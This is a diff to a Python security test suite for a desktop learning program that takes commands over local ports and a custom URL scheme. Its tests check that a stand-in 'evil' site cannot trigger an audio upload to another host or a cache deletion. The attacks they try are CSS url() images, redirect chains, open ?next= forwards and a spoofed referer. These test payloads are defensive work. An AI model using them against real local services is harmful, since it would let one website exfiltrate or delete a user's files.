@@ -13,6 +13,7 @@ must run nothing: the program's command log (Kivo10Log.txt) is the witness.
     pemu10_origins.py <folder of Pemu10> [unittest arguments]
 """
 
+import html
 import json
 import os
 import shutil
@@ -23,6 +24,7 @@ import unittest
 import urllib.error
 import urllib.parse
 import urllib.request
+import wave
 
 from pemu10_support import (POLL_SCRIPT, QuietHandler, Reports, log_text, make_authority, make_certificate, make_folders,
                             program_env, serve_loopback, start_program, stop_program, trust_in_nss,
@@ -36,7 +38,24 @@ SETTLE = 3.0  # how long a refused command is given to show up anyway
 # document is still loading (Qt reports such a navigation as a redirect).
 AT_ONCE = """<!DOCTYPE html><html><body><script>
 location.href = 'quillonap:' + encodeURIComponent("<FlashGame Action='IS_ALIVE' Tag='%s' />");
+if (%s) setTimeout(function () { window.close(); }, 300);
 </script></body></html>"""
+
+# Pages of a site that send the frame on to `to` while they load, the three
+# ways a document can without a link: a meta refresh, a Refresh header, a
+# script (a return page that follows its ?next= value is one).
+META_REFRESH = """<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=%s"></head>
+<body>moving on</body></html>"""
+GOTO = """<!DOCTYPE html><html><body><script>location.replace(%s);</script></body></html>"""
+FOLLOW_NEXT = """<!DOCTYPE html><html><body><script>
+location.replace(new URLSearchParams(location.search).get('next'));
+</script></body></html>"""
+
+# A stylesheet of another site, as the lesson page might link a widget's or a
+# font's: its url() images go to the program's ports in the page's name.
+WIDGET_CSS = """.widget-a { background-image: url('%s'); }
+.widget-b { background-image: url('%s'); }
+"""
 
 # Every page runs what its server hands it and posts back what it learns.
 PAGE = """<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><script>
@@ -54,6 +73,16 @@ function jsonp(base, tag) {
   s.src = base + '/?' + name + '&' + cmd(tag) + '&_=' + Date.now();
   document.body.appendChild(s);
 }
+function jsonpCors(base, tag, module) {
+  var name = 'cb' + tag;
+  window[name] = function (answer) { post('answer:' + tag + ':' + answer.value); };
+  var s = document.createElement('script');
+  if (module) s.type = 'module'; else s.crossOrigin = 'anonymous';
+  s.onerror = function () { post('failed:' + tag); };
+  s.src = base + '/?' + name + '&' + cmd(tag) + '&_=' + Date.now();
+  document.body.appendChild(s);
+}
+function frame(src) { var f = document.createElement('iframe'); f.src = src; document.body.appendChild(f); }
 function postTo(base, tag) {
   fetch(base + '/', {method: 'POST', body: decodeURIComponent(cmd(tag))})
     .then(function (r) { return r.text(); })
@@ -79,6 +108,7 @@ class Sites(Reports):
     def __init__(self, crt, key):
         Reports.__init__(self)
         self.redirects = []   # targets sent
+        self.stylesheets = 0  # widget.css served
         self.vouched = []     # paths requested with the program's page secret
         sites = self
 
@@ -98,7 +128,20 @@ class Sites(Reports):
                 elif url.path == "/page":
                     self.reply(200, (PAGE % {"poll": POLL_SCRIPT, "who": json.dumps(who)}).encode())
                 elif url.path == "/at-once":
-                    self.reply(200, (AT_ONCE % query["tag"][0]).encode())
+                    close = "true" if query.get("close") else "false"
+                    self.reply(200, (AT_ONCE % (query["tag"][0], close)).encode())
+                elif url.path == "/meta-refresh":
+                    self.reply(200, (META_REFRESH % html.escape(query["to"][0])).encode())
+                elif url.path == "/refresh-header":
+                    self.reply(200, b"moving on", headers=[("Refresh", "0; url=" + query["to"][0])])
+                elif url.path == "/goto":
+                    self.reply(200, (GOTO % json.dumps(query["to"][0])).encode())
+                elif url.path == "/return":
+                    self.reply(200, FOLLOW_NEXT.encode())
+                elif url.path == "/widget.css":
+                    with sites.lock:
+                        sites.stylesheets += 1
+                    self.reply(200, (WIDGET_CSS % (query["a"][0], query["b"][0])).encode(), "text/css")
                 elif url.path == "/redirect":
                     target = query["to"][0]
                     with sites.lock:
@@ -131,6 +174,42 @@ class Sites(Reports):
         """The text of the first report of `who` after `since` beginning with prefix."""
         found = self.first_report(lambda report: report[0] == who and report[1].startswith(prefix), since, timeout)
         return None if found is None else found[1]
+
+
+class UploadReceiver:
+    """Another site's upload URL, on plain http (the program's own client
+    does not use the browser's host mapping): the requests that reach it."""
+
+    def __init__(self):
+        self.requests = []
+        receiver = self
+
+        class Handler(QuietHandler):
+            def do_POST(self):
+                receiver.requests.append(self.path)
+                self.reply(200, b"1")
+
+        self.server = serve_loopback(Handler)
+        self.url = "http://127.0.0.1:%d/upload" % self.server.server_address[1]
+
+
+def poll_until(predicate, timeout=WAIT):
+    """Whether predicate held within timeout, asked every 100 ms."""
+    deadline = time.monotonic() + timeout
+    while not predicate():
+        if time.monotonic() > deadline:
+            return False
+        time.sleep(0.1)
+    return True
+
+
+def write_wav(path, seconds=0.5, rate=22050):
+    """A quiet take as the recorder saves one (16-bit mono)."""
+    with wave.open(path, "wb") as f:
+        f.setnchannels(1)
+        f.setsampwidth(2)
+        f.setframerate(rate)
+        f.writeframes(b"\x01\x00" * int(seconds * rate))
 
 
 class Origins(unittest.TestCase):
@@ -207,10 +286,20 @@ class Origins(unittest.TestCase):
                                "postTo(%s, 'pagePostHttp'); jsonp(%s, 'pageOwnServer');"
                        % (json.dumps(self.http), json.dumps(self.https), json.dumps(self.http),
                           json.dumps(self.sites.lesson)))
-        for tag, port in (("pageJsonpHttp", self.hport), ("pageJsonpHttps", self.hsport)):
+        # CORS-mode scripts carry the secret too, so the browser preflights them.
+        self.sites.run("main", "jsonpCors(%s, 'pageCorsHttp', false); jsonpCors(%s, 'pageCorsHttps', false);"
+                               "jsonpCors(%s, 'pageModuleHttp', true); jsonpCors(%s, 'pageModuleHttps', true);"
+                       % (json.dumps(self.http), json.dumps(self.https), json.dumps(self.http),
+                          json.dumps(self.https)))
+        for tag, port in (("pageJsonpHttp", self.hport), ("pageJsonpHttps", self.hsport),
+                          ("pageCorsHttp", self.hport), ("pageCorsHttps", self.hsport)):
             answer = self.answer("main", tag, since)
             self.assertIsNotNone(answer, "%s: %s\n%s" % (tag, self.sites.reports[since:], self.program_output()))
             self.assertIn("APReturn='IS_ALIVE' Port='%d'" % port, answer)
+        # A module script is answered too; the browser runs no module of the
+        # answer's type (text/html), so its callback never runs.
+        self.assertTrue(poll_until(lambda: {"pageModuleHttp", "pageModuleHttps"} <= self.commands_run()),
+                        self.commands_run())
         # The secret goes to the local ports only, not even to the lesson server.
         self.assertIsNotNone(self.sites.report("main", "failed:pageOwnServer", since))
         self.assertEqual(self.sites.vouched, [])
@@ -230,10 +319,11 @@ class Origins(unittest.TestCase):
         self.assertIsNotNone(self.sites.report("main", "reply:", since), self.program_output())
         # The same from a pop-up's main frame (the reply goes to the main page).
         since = self.sites.mark()
-        self.sites.run("main", "window.open('/at-once?tag=popupAtOnce', 'atOnce');")
+        self.sites.run("main", "window.open('/at-once?tag=popupAtOnce&close=1', 'atOnce');")
         self.assertIsNotNone(self.sites.report("main", "reply:", since), self.program_output())
         self.assertTrue({"pageJsonpHttp", "pageJsonpHttps", "pagePostHttp", "pageScheme", "pageFrameAtOnce",
-                         "popupAtOnce"} <= self.commands_run())
+                         "popupAtOnce", "pageCorsHttp", "pageCorsHttps", "pageModuleHttp",
+                         "pageModuleHttps"} <= self.commands_run())
 
     def test_2_what_another_site_causes_runs_nothing(self):
         since = self.sites.mark()
@@ -269,6 +359,78 @@ class Origins(unittest.TestCase):
         replies = [t for w, t in self.sites.reports[since:] if t.startswith("reply:") or t.startswith("answer:")]
         self.assertEqual(replies, [])
         self.assertEqual(self.sites.vouched, [])
+
+    def reload_lesson_page(self):
+        """Loads the lesson page again in the main frame and waits until its
+        load has ended (no pop-up is open by then)."""
+        since = self.sites.mark()
+        self.sites.run("main", "location.reload();")
+        self.assertIsNotNone(self.sites.report("main", "loaded:", since), self.program_output())
+        self.sites.run("main", "(function done() { if (document.readyState !== 'complete') "
+                               "return setTimeout(done, 50); setTimeout(function () { post('complete'); }, 300); })();")
+        self.assertIsNotNone(self.sites.report("main", "complete", since), self.program_output())
+
+    def scheme_target(self, tag):
+        return "quillonap:" + urllib.parse.quote("<FlashGame Action='IS_ALIVE' Tag='%s' />" % tag)
+
+    def test_4_a_stylesheet_of_another_site_runs_nothing(self):
+        receiver = UploadReceiver()
+        self.addCleanup(receiver.server.shutdown)
+        cache = os.path.join(os.path.dirname(self.command_log))
+        write_wav(os.path.join(cache, "KivoAutoRecord0.wav"))
+        witness = os.path.join(cache, "witness.mp3")
+        with open(witness, "wb") as f:
+            f.write(b"not deleted")
+        upload = "<FlashGame Action='UPLOAD_STUDENT_AUDIO' URL='%s' FilePrefix='s' SentenceIdxArray='0' " \
+                 "Tag='cssUpload' />" % receiver.url
+        delete = "<FlashGame Action='DEL_CACHED_DATA' Tag='cssDelete' />"
+        query = urllib.parse.urlencode({
+            "a": "%s/?cb&%s&_=1" % (self.http, urllib.parse.quote(upload)),
+            "b": "%s/?cb&%s&_=2" % (self.https, urllib.parse.quote(delete))})
+        since = self.sites.mark()
+        self.sites.run("main", "var l = document.createElement('link'); l.rel = 'stylesheet';"
+                               "l.href = %s; document.head.appendChild(l);"
+                               "['widget-a', 'widget-b'].forEach(function (c) { var d = document.createElement('div');"
+                               " d.className = c; d.style.width = d.style.height = '20px';"
+                               " document.body.appendChild(d); });"
+                               "l.onload = function () { post('styled:' + "
+                               "getComputedStyle(document.querySelector('.widget-b')).backgroundImage); };"
+                       % json.dumps(self.sites.evil + "/widget.css?" + query))
+        styled = self.sites.report("main", "styled:", since)
+        self.assertIsNotNone(styled, self.program_output())
+        self.assertIn("localhost:%d" % self.hsport, styled)  # the url() images were asked for
+        time.sleep(SETTLE)
+        self.assertEqual(self.commands_run() & {"cssUpload", "cssDelete"}, set())
+        self.assertEqual(receiver.requests, [])
+        self.assertTrue(os.path.exists(witness))
+
+    def test_5_a_navigation_through_another_site_runs_no_scheme_command(self):
+        lesson, evil = self.sites.lesson, self.sites.evil
+
+        def via(base, path, key, target):
+            return "%s/%s?%s" % (base, path, urllib.parse.urlencode({key: target}))
+        cases = {
+            "metaRefresh": lambda t: via(lesson, "meta-refresh", "to", self.redirect(t)),
+            "refreshHeader": lambda t: via(lesson, "refresh-header", "to", self.redirect(t)),
+            "scriptWhileLoading": lambda t: via(lesson, "goto", "to", self.redirect(t)),
+            "nextForward": lambda t: via(lesson, "return", "next", self.redirect(t)),
+            "foreignFrameForward": lambda t: via(evil, "goto", "to", via(lesson, "return", "next", self.redirect(t))),
+        }
+        for number, (tag, frame_url) in enumerate(cases.items()):
+            with self.subTest(tag):
+                self.reload_lesson_page()
+                # The page's own at-once command runs again after that load.
+                since = self.sites.mark()
+                control = "control%d" % number
+                self.sites.run("main", "frame(%s);" % json.dumps("/at-once?tag=" + control))
+                self.assertIsNotNone(self.sites.report("main", "reply:", since), self.program_output())
+                target = self.scheme_target(tag)
+                self.sites.run("main", "frame(%s);" % json.dumps(frame_url(target)))
+                self.assertTrue(self.sites.wait_for(lambda: target in self.sites.redirects), self.sites.redirects)
+                time.sleep(SETTLE)
+                self.assertIn(control, self.commands_run())
+                self.assertNotIn(tag, self.commands_run())
+        self.reload_lesson_page()
 
     def test_3_a_referer_that_only_looks_like_the_lesson_page_is_refused(self):
         for referer, status in (("https://evil.example\\@lessons.test:%d/" % self.sites.port, 403),
